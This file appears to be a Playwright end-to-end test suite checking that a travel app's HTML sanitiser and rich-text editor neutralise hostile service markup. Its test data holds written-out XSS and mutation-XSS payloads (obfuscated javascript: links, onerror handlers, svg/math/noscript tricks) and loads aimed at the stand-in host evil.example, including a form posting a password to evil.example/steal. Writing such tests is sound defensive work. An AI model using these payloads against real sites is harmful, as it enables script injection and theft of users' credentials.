// Markup from the service drawn in Chromium, whose parser is the one an attack aims at (the unit
// tests parse with jsdom's): hostile markup on a content page runs nothing, loads nothing from a
// place it names, keeps no style, form, frame or clobbering attribute, and a tap on one of its links
// goes through the module's one opener or nowhere, never moving the module's own frame. The same
// markup given to the rich-text editor runs nothing in its frame and makes it load nothing.
import type { Frame } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { changeReplyTexts } from './changed_replies';
import { useE2eFixture } from './fixture';
import { hostLog, openInHost, waitForIonicPage } from './harness';

const fx = useE2eFixture();

// Every load or script below aims at this host; the one picture the markup may show comes from
// another (pictures.example), so any request to it is markup that escaped.
const hostile = 'evil.example';

/** Opens the custom page whose description is `html` (as the service sends it), and records. */
async function openWithDescription(html: string) {
  const dialogs: string[] = [];
  const requests: string[] = [];
  fx.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  fx.page.on('request', (request) => requests.push(request.url()));
  await changeReplyTexts(fx.page, 'custom-pages/1', ['description'], () => html);
  const frame = await openInHost(fx.page, fx.demo, { type: '17', id: '1' });
  await waitForIonicPage(frame);
  await frame.getByRole('heading', { name: 'Goa Beaches' }).waitFor();
  await frame.locator('.wx-html').first().waitFor();
  return { frame, dialogs, requests };
}

/** What of the drawn markup could act: elements and attributes beyond text, links and pictures. */
function drawnBehaviour(frame: Frame) {
  return frame
    .locator('.wx-html')
    .first()
    .evaluate((view) => {
      const kept = new Set(['href', 'src', 'alt', 'title', 'width', 'height', 'loading', 'decoding']);
      const active =
        'script, style, link, meta, base, iframe, frame, object, embed, form, input, button, textarea, ' +
        'select, svg, math, video, audio, source, template, noscript, table';
      return {
        elements: [...view.querySelectorAll(active)].map((element) => element.localName),
        attributes: [...view.querySelectorAll('*')].flatMap((element) =>
          element.getAttributeNames().filter((name) => !kept.has(name)),
        ),
        hrefs: [...view.querySelectorAll('[href]')].map((element) => element.getAttribute('href')),
        sources: [...view.querySelectorAll('[src]')].map((element) => element.getAttribute('src')),
      };
    });
}

// Grouped so that one that swallows what follows it (an unclosed raw-text element) ends its group.
const hostileMarkup: Array<[string, string]> = [
  [
    'scripts, handlers and script addresses',
    '<p>a<script>alert("script")</script></p><img src=x onerror=alert("img")>' +
      '<img src="https://pictures.example/a.png" alt="x&quot; onerror=alert(&quot;alt&quot;)">' +
      '<p onclick=alert("click") onmouseover=alert("over")>p</p><img src="javascript:alert(\'src\')">' +
      '<a href="jAvAsCrIpT:alert(\'mixed\')">1</a><a href="&#106;avascript:alert(\'entity\')">2</a>' +
      '<a href="java&#x09;script:alert(\'tab\')">3</a><a href=" &#10; javascript:alert(\'blank\')">4</a>' +
      '<a href="data:text/html,<script>alert(\'data\')</script>">5</a><a href="vbscript:msgbox(1)">6</a>' +
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">` +
      '<a href="https://pictures.example/" title="</a><img src=x onerror=alert(\'title\')>">t</a>' +
      '<p title="<!--"><img src=x onerror=alert("comment")>--></p>',
  ],
  [
    'namespace and raw-text tricks',
    '<svg><script>alert("svg")</script></svg><svg></p><style><a id="</style><img src=1 onerror=alert("svgstyle")>">' +
      '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></noscript>' +
      '<template><img src=x onerror=alert("template")></template><xmp><img src=x onerror=alert("xmp")></xmp>' +
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert("mglyph")>',
  ],
  [
    'styles, frames, forms and loads',
    `<p style="background:url(https://${hostile}/style.png)">s</p>` +
      `<style>*{background:url(https://${hostile}/sheet.png)}</style><link rel="stylesheet" href="https://${hostile}/x.css">` +
      `<base href="https://${hostile}/"><meta http-equiv="refresh" content="0;url=https://${hostile}/">` +
      `<img src="https://pictures.example/b.png" srcset="https://${hostile}/set.png 2x"><img src="//${hostile}/bare.png">` +
      `<iframe src="https://${hostile}/frame" srcdoc="<script>alert('srcdoc')</script>"></iframe>` +
      `<object data="https://${hostile}/o"></object><embed src="https://${hostile}/e">` +
      `<video poster="https://${hostile}/poster.png" src="https://${hostile}/v.mp4"></video>` +
      `<table background="https://${hostile}/table.png"><tr><td>cell</td></tr></table>` +
      `<form action="https://${hostile}/steal"><input name="password"><input type="image" src="https://${hostile}/in.png"><button>Go</button></form>` +
      '<p id="wx-page" class="ion-page" name="body" data-x="1" aria-hidden="true">clobber</p>' +
      `<a href="https://pictures.example/" target="_top" ping="https://${hostile}/ping" rel="opener">link</a>`,
  ],
];

describe('service markup in the browser', () => {
  it.each(hostileMarkup)('%s: runs and loads nothing and keeps nothing active', async (_name, markup) => {
    const { frame, dialogs, requests } = await openWithDescription(`<p>start</p>${markup}<p>end</p>`);
    await frame.waitForTimeout(500);
    const drawn = await drawnBehaviour(frame);
    expect(dialogs).toEqual([]);
    expect(requests.filter((url) => url.includes(hostile))).toEqual([]);
    expect(drawn.elements).toEqual([]);
    expect(drawn.attributes).toEqual([]);
    for (const href of drawn.hrefs) expect(href).toMatch(/^(?:https?:|mailto:|tel:)/i);
    for (const source of drawn.sources) expect(source).toMatch(/^https?:\/\//i);
    expect(await frame.locator('.wx-html').first().textContent()).toContain('start');
  });

  it('opens its links only through the one opener, and refuses every other scheme', async () => {
    const web = `${fx.demo.url.replace(/^http:/, 'HTTP:')}/demo/static/cms/goa_cover.jpg`;
    const refused = [
      'jAvAsCrIpT:alert(1)',
      '&#106;avascript:alert(2)',
      'java&#x09;script:alert(3)',
      ' &#10; javascript:alert(4)',
      'data:text/html,<b>5</b>',
      'vbscript:msgbox(6)',
      'intent://x#Intent;scheme=https;end',
      'file:///etc/hosts',
      `//${hostile}/bare`,
      '/relative',
    ];
    const links = [
      `<a href="${web}">web</a>`,
      '<a href="MAILTO:guide@wandrix.example">mail</a>',
      '<a href="tel:+911234567">phone</a>',
      ...refused.map((href, index) => `<a href="${href}">refused ${index}</a>`),
    ];
    const { frame, dialogs, requests } = await openWithDescription(links.map((a) => `<p>${a}</p>`).join(''));
    const moduleAddress = frame.url();
    const popups: string[] = [];
    fx.page.context().on('page', (opened) => popups.push(opened.url()));
    const popup = fx.page.waitForEvent('popup');
    await frame.locator('.wx-html a', { hasText: 'web' }).click();
    await (await popup).waitForLoadState();
    for (const name of ['mail', 'phone', ...refused.map((_, index) => `refused ${index}`)]) {
      await frame.locator('.wx-html a', { hasText: name }).dispatchEvent('click');
    }
    await expect
      .poll(async () =>
        (await hostLog(fx.page))
          .filter((entry) => entry.channel === 'system')
          .map((entry) => entry.arguments),
      )
      .toEqual(['mailto:guide@wandrix.example', 'tel:+911234567']);
    await frame.waitForTimeout(500);
    expect(popups.map((address) => address.toLowerCase())).toEqual([web.toLowerCase()]);
    expect(dialogs).toEqual([]);
    expect(requests.filter((url) => url.includes(hostile))).toEqual([]);
    expect(frame.url()).toBe(moduleAddress);
    expect(await frame.locator('.wx-html').first().isVisible()).toBe(true);
  });
});

describe('service markup in the rich-text editor', () => {
  it('runs nothing in the editor page and lets it load no frame, style or script address', async () => {
    const page = fx.page;
    const requests: string[] = [];
    page.on('request', (request) => requests.push(request.url()));
    await page.goto(`${fx.demo.url}/dev/richtext/index.html`);
    await page
      .locator('#initial-html')
      .fill(
        '<p>Dear guest<img src=x onerror="window.ran=\'img\'"></p>' +
          `<iframe class="ql-video" src="https://${hostile}/video"></iframe>` +
          `<iframe class="ql-video" src="javascript:parent.ran='frame'"></iframe>` +
          `<p style="background:url(https://${hostile}/style.png)">styled</p>` +
          `<style>*{background:url(https://${hostile}/sheet.png)}</style>` +
          `<p><a href="javascript:window.ran='link'">run</a></p>`,
      );
    await page.getByRole('button', { name: 'Create voucher' }).click();
    const editor = page.frameLocator('iframe[title="Create voucher"]');
    await expect.poll(() => editor.locator('.ql-editor').textContent()).toContain('styled');
    await editor.locator('.ql-editor a').click();
    await page.waitForTimeout(500);
    expect(await editor.locator('body').evaluate(() => (window as { ran?: string }).ran)).toBeUndefined();
    expect(await page.evaluate(() => (window as { ran?: string }).ran)).toBeUndefined();
    expect(requests.filter((url) => url.includes(hostile))).toEqual([]);
  });
});
